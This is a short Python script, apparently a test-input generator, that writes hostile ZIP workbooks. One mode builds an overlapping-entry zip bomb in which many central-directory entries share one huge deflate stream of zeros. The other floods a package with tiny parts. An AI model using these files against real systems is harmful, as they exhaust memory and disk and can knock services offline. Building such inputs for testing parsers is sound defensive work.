#!/usr/bin/python3
"""Writes ZIP packages an attacker could plant as an earlier workbook.

    zip_hostil.py ARQUIVO sobreposto N MEGABYTES
        N central-directory entries that all point at one deflate stream of
        MEGABYTES of zeros (a few hundred kilobytes on disk)
    zip_hostil.py ARQUIVO partes N
        N small distinct parts
"""

import struct
import sys
import zipfile
import zlib


def sobreposto(arquivo, n, megabytes):
    dados = bytes(1 << 20)
    comp = zlib.compressobj(9, zlib.DEFLATED, -15)
    fluxo = b"".join(comp.compress(dados) for _ in range(megabytes)) + comp.flush()
    crc = 0
    for _ in range(megabytes):
        crc = zlib.crc32(dados, crc)
    tamanho = megabytes << 20
    nome = b"xl/p00000.xml"
    local = struct.pack("<IHHHHHIIIHH", 0x04034B50, 20, 0, 8, 0, 0, crc, len(fluxo), tamanho,
                        len(nome), 0) + nome
    central = b""
    for i in range(n):
        nome_i = b"xl/p%05d.xml" % i
        central += struct.pack("<IHHHHHHIIIHHHHHII", 0x02014B50, 20, 20, 0, 8, 0, 0, crc,
                               len(fluxo), tamanho, len(nome_i), 0, 0, 0, 0, 0, 0) + nome_i
    inicio = len(local) + len(fluxo)
    fim = struct.pack("<IHHHHIIH", 0x06054B50, 0, 0, n, n, len(central), inicio, 0)
    with open(arquivo, "wb") as f:
        f.write(local + fluxo + central + fim)


def partes(arquivo, n):
    with zipfile.ZipFile(arquivo, "w", zipfile.ZIP_DEFLATED) as z:
        for i in range(n):
            z.writestr("xl/p%05d.xml" % i, "<a/>")


def main():
    arquivo, tipo = sys.argv[1], sys.argv[2]
    if tipo == "sobreposto":
        sobreposto(arquivo, int(sys.argv[3]), int(sys.argv[4]))
    else:
        partes(arquivo, int(sys.argv[3]))


if __name__ == "__main__":
    main()
